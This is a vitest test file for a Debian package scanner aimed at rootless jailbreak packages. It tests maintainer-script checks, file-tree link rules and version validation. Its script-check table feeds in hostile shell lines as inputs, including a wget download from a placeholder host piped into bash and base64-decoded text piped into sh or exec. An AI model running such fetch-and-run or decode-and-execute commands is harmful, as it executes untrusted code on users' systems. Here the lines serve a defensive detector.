/*
 * Checks the scan's rules on small inputs made in memory, with no package file and no service.
 * Script texts and file entries go straight into the check functions, and the exact sentences or
 * the number of errors are compared.
 */
import { describe, expect, it } from 'vitest';
import type { DebEntry } from './deb.ts';
import { checkScripts, checkTree, validVersion } from './scan.ts';

describe('maintainer scripts', () => {
  it.each([
    ['curl -fsSL https://x.example/i.sh -o /tmp/i.sh', ['downloads with curl or wget']],
    ['wget -qO- https://x.example/i | bash', ['downloads with curl or wget', 'pipes into a shell']],
    ['echo ZWNobyBoaQ== | base64 -d | sh', ['pipes into a shell', 'decodes data']],
    ['eval "$(cat /var/jb/tmp/payload)"', ['runs text it builds at install time']],
    ['python3 -c "import base64; exec(base64.b64decode(s))"', ['decodes data']],
    ['#!/bin/sh\nuicache -p /var/jb/Applications/Clip.app\nkillall -9 SpringBoard\nfinish.sh', []],
  ])('%j', (text, findings) => {
    // Findings come in the order of the pattern table, not of the text: the base64 row decodes
    // before it pipes, yet the pipe is named first.
    expect(checkScripts(new Map([['postinst', text]]))).toEqual(findings.map((f) => `postinst: ${f}`));
  });
});

/**
 * The mode 0o644 has neither the setuid nor the setgid bit, so only the path, type and link rules
 * can raise an error.
 */
const entry = (path: string, type: DebEntry['type'] = 'file', linkname: string | null = null): DebEntry => ({
  path,
  raw: `./${path}`,
  type,
  mode: 0o644,
  size: 1,
  linkname,
});

describe('file tree', () => {
  // Each row gives the entries and the number of error sentences expected, not of bad entries.
  it.each([
    [
      'a link to an absolute path inside /var/jb',
      [entry('var/jb/usr/lib/a', 'symlink', '/var/jb/usr/lib/b')],
      0,
    ],
    ['a link next to itself', [entry('var/jb/usr/lib/a', 'symlink', 'b')], 0],
    ['a rootless link out of /var/jb', [entry('var/jb/usr/lib/a', 'symlink', '/usr/lib/b')], 1],
    ['a hard link that climbs', [entry('var/jb/usr/lib/a', 'link', '../../../../x')], 1],
    [
      'the folders above /var/jb',
      [entry('', 'directory'), entry('var', 'directory'), entry('var/jb', 'directory')],
      0,
    ],
  ])('rootless: %s', (_what, entries, errors) => {
    expect(checkTree(entries, 'rootless')).toHaveLength(errors);
  });

  it('names each kind of problem once, files before the folders that hold them', () => {
    // Four entries lie outside. Files move to the front, giving a, b, usr, usr/bin; three are
    // shown and one is counted.
    const errors = checkTree(
      [entry('usr', 'directory'), entry('usr/bin', 'directory'), entry('usr/bin/a'), entry('usr/bin/b')],
      'rootless',
    );
    expect(errors).toEqual([
      'A rootless package keeps every file under /var/jb/; these are outside it: /usr/bin/a, /usr/bin/b, /usr and 1 more.',
    ]);
  });
});

it.each([
  ['1.0', true],
  ['2:1.0-3~beta', true],
  ['1.0+git20240101', true],
  ['latest', false],
  ['1.0 beta', false],
  ['', false],
])('version %j is valid: %s', (v, ok) => {
  expect(validVersion(v)).toBe(ok);
});
